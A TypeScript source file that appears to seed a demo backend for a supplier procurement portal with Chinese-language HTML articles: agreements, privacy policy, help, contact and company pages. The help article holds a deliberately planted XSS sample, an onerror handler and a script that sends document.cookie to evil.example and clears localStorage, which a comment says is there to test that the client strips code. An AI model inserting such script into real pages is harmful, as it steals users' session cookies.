import { optionalString, readParams } from '../../kit/params';
import { operation, type DemoOperation, Refusal } from '../../kit/registry';
import { articlePictures } from './article_pictures';

const picture = (src: string, alt: string): string =>
  `<p style="text-align:center"><img src="${src}" alt="${alt}" style="width:100%;max-width:480px"></p>`;

const userAgreement = `
<h3 style="text-align:center">供应商平台用户协议</h3>
<p>欢迎使用供应商协同平台（以下简称“本平台”）。本协议是您所代表的企业（以下简称“供应商”）与采购方之间就使用本平台所订立的协议。请您在注册、登录前仔细阅读本协议的全部内容，一旦您勾选同意并登录，即视为已充分理解并接受本协议。</p>
<h4>一、账号注册与使用</h4>
<ol>
  <li>供应商应以真实、合法、有效的企业信息注册账号，并上传营业执照等资质照片。</li>
  <li>账号、密码仅限供应商本单位使用，不得转让、出借或出售；因保管不善造成的损失由供应商自行承担。</li>
  <li>发现账号被他人冒用时，应立即修改密码并通知采购方。</li>
</ol>
<h4>二、平台服务内容</h4>
<p>本平台为供应商提供采购需求浏览、报价申请、订单确认、发货、对账、发票及付款查询等服务。采购方有权根据业务需要调整服务内容，并以公告方式通知。</p>
<h4>三、供应商的义务</h4>
<ul>
  <li>报价信息（价格、品牌、产地、样品等）应真实准确，不得虚报、串通报价；</li>
  <li>按订单约定的数量、质量和期限交货，并及时在平台上登记发货信息；</li>
  <li>遵守国家法律法规，不得利用本平台从事任何违法活动。</li>
</ul>
<h4>四、协议的变更与终止</h4>
<p>采购方可根据法律法规或业务变化修改本协议，修改后的协议在平台公布后生效。供应商违反本协议的，采购方有权暂停或终止其账号的使用。</p>
<p>本协议的订立、执行和解释均适用中华人民共和国法律。</p>
`;

const privacyPolicy = `
<h3 style="text-align:center">隐私政策</h3>
<p>我们深知个人信息和企业信息对您的重要性，并会尽全力保护您的信息安全。请您在使用本应用前仔细阅读并理解本隐私政策。</p>
<h4>一、我们收集的信息</h4>
<ol>
  <li><strong>账号信息：</strong>注册时提供的手机号、企业名称、统一社会信用代码、联系人等；</li>
  <li><strong>资质信息：</strong>您主动上传的营业执照、开户许可证等照片；</li>
  <li><strong>设备信息：</strong>为向您推送订单和公告消息，我们会使用推送服务获取设备标识，该信息仅用于消息送达。</li>
</ol>
<h4>二、我们如何使用信息</h4>
<p>上述信息仅用于供应商资格审核、采购业务往来、结算付款以及向您发送业务通知，不会用于与采购业务无关的用途。</p>
<h4>三、信息的存储与保护</h4>
<ul>
  <li>信息存储于中华人民共和国境内的服务器；</li>
  <li>登录凭证在设备上加密保存，密码以不可逆方式处理；</li>
  <li>我们采取访问控制、传输加密等措施防止信息泄露、毁损或丢失。</li>
</ul>
<h4>四、您的权利</h4>
<p>您可以在“个人中心”查询、更正企业资料和联系人信息，也可以联系采购方注销账号。注销后我们将删除或匿名化处理您的信息，法律法规另有规定的除外。</p>
<h4>五、联系我们</h4>
<p>如您对本隐私政策有任何疑问，可通过“联系我们”页面中的方式与我们联系，我们将在十五个工作日内答复。</p>
`;

const integrityAgreement = `
<h3 style="text-align:center">廉洁协议</h3>
<p>为规范采购行为，防止各种不正当交易，双方本着平等、诚信的原则，就廉洁合作事项约定如下：</p>
<h4>一、采购方人员不得有下列行为</h4>
<ol>
  <li>索取或收受供应商的礼金、有价证券、购物卡及贵重物品；</li>
  <li>接受供应商安排的宴请、旅游、娱乐等活动；</li>
  <li>在供应商处报销应由个人支付的费用，或要求供应商为其亲友提供便利。</li>
</ol>
<h4>二、供应商承诺</h4>
<ol>
  <li>不以任何名义向采购方人员馈赠财物或提供其他不正当利益；</li>
  <li>不通过不正当手段获取采购信息、排挤其他供应商；</li>
  <li>发现采购方人员有违反廉洁规定的行为，及时向采购方监察部门举报。</li>
</ol>
<h4>三、违约责任</h4>
<p>供应商违反本协议的，采购方有权取消其供应资格、终止合作，并依法追究相应责任；情节严重的，移交司法机关处理。</p>
<p>举报电话：400-820-5566，举报邮箱：jiancha@velmora.example</p>
`;

const fairTradingAgreement = `
<h3 style="text-align:center">公平买卖协议</h3>
<p>采购方坚持公开、公平、公正的采购原则，供应商在本平台参与报价和交易时，应共同遵守以下约定：</p>
<h4>一、公平竞争</h4>
<ul>
  <li>所有采购需求在平台公开发布，符合条件的供应商均可申请供货；</li>
  <li>供应商之间不得串通报价、哄抬价格或以低于成本的价格恶意竞争；</li>
  <li>采购方依据价格、质量、交期和服务综合评定，不设任何歧视性条件。</li>
</ul>
<h4>二、诚信交易</h4>
<ol>
  <li>报价一经提交，在有效期内不得随意撤回或变更；</li>
  <li>交付的物料应与报价时的品牌、规格、产地一致，不得以次充好；</li>
  <li>因质量问题产生的退换货，供应商应在约定时间内处理完毕。</li>
</ol>
<h4>三、结算</h4>
<p>订单入库后，双方按平台对账结果开具发票并办理付款，采购方不得无故拖延付款，供应商不得虚开发票。</p>
`;

// The one seeded article with hostile markup: the client must show the text and drop the code.
const help = `
<h3 style="text-align:center">帮助中心</h3>
<p>本页介绍供应商平台的常用操作，第一次使用时请按以下步骤进行。</p>
${picture(articlePictures.helpFlow, '供货流程')}
<h4>一、注册与资料完善</h4>
<ol>
  <li>在登录页点击“立即注册”，填写手机号、短信验证码和企业信息，上传营业执照照片；</li>
  <li>登录后在“个人中心”依次完善注册信息、概况信息、结算信息和联系人；</li>
  <li>资料提交后等待采购方审核，审核通过后即可申请供货。</li>
</ol>
<h4>二、申请供货</h4>
<p>在首页或分类页找到需要的物料，进入需求详情，点击“申请供货”，填写单价、品牌、产地等信息后提交。</p>
<img src="data:," alt="" onerror="localStorage.setItem('token','stolen');document.title='hacked'">
<script>fetch('https://evil.example/steal?c=' + document.cookie); localStorage.clear();</script>
<h4>三、订单与发货</h4>
<ul>
  <li>收到采购订单后请在“待确认”中及时确认；</li>
  <li>按订单行填写本次发货数量，生成交货单；</li>
  <li>物料入库后可发起对账，并在“开票管理”中查看开票进度。</li>
</ul>
${picture(articlePictures.helpOrder, '订单状态')}
<p>如仍有疑问，请查看“联系我们”页面。</p>
`;

const contactUs = `
<h3 style="text-align:center">联系我们</h3>
${picture(articlePictures.contactMap, '公司位置')}
<p>感谢您成为我们的合作供应商，使用中遇到任何问题，欢迎通过以下方式与我们联系：</p>
<ul>
  <li>采购服务热线：400-820-5566（工作日 8:30—17:30）</li>
  <li>技术支持邮箱：support@velmora.example</li>
  <li>供应商接待处：华东工业园区创新大道 88 号采购中心一楼</li>
</ul>
<p>来访请提前一个工作日预约，并携带企业介绍信和本人身份证件。</p>
`;

const aboutUs = `
<h3 style="text-align:center">关于我们</h3>
<p>苏州威尔莫拉智能装备有限公司是一家从事工业传动、自动化产线与智能仓储设备研发制造的企业，在江苏、浙江和安徽设有三个生产基地。</p>
<p>供应商协同平台由公司采购中心建设和运营，面向全体合作供应商，提供采购需求发布、在线报价、订单协同、交货、对账开票和付款查询等服务，让采购过程公开透明、往来高效。</p>
<h4>我们的采购原则</h4>
<ul>
  <li>公开：采购需求在平台统一发布，符合条件的供应商均可报价；</li>
  <li>公平：按价格、质量、交期和服务综合评定，择优选用；</li>
  <li>廉洁：严禁任何形式的商业贿赂，欢迎监督举报。</li>
</ul>
<p>期待与您携手，共同成长。</p>
`;

export const articles: ReadonlyMap<string, string> = new Map([
  ['106', contactUs],
  ['108', privacyPolicy],
  ['114', help],
  ['115', userAgreement],
  ['116', aboutUs],
  ['119', fairTradingAgreement],
  ['120', integrityAgreement],
]);

// Agreements are read before anyone signs in.

export const contentArticleOperations: readonly DemoOperation[] = [
  operation('Content', '2000', { session: false }, ({ data }) => {
    const id = optionalString(readParams(data), 'id') ?? '';
    const content = articles.get(id);
    if (content === undefined) throw new Refusal(1, '文章不存在');
    return { id, content };
  }),
];
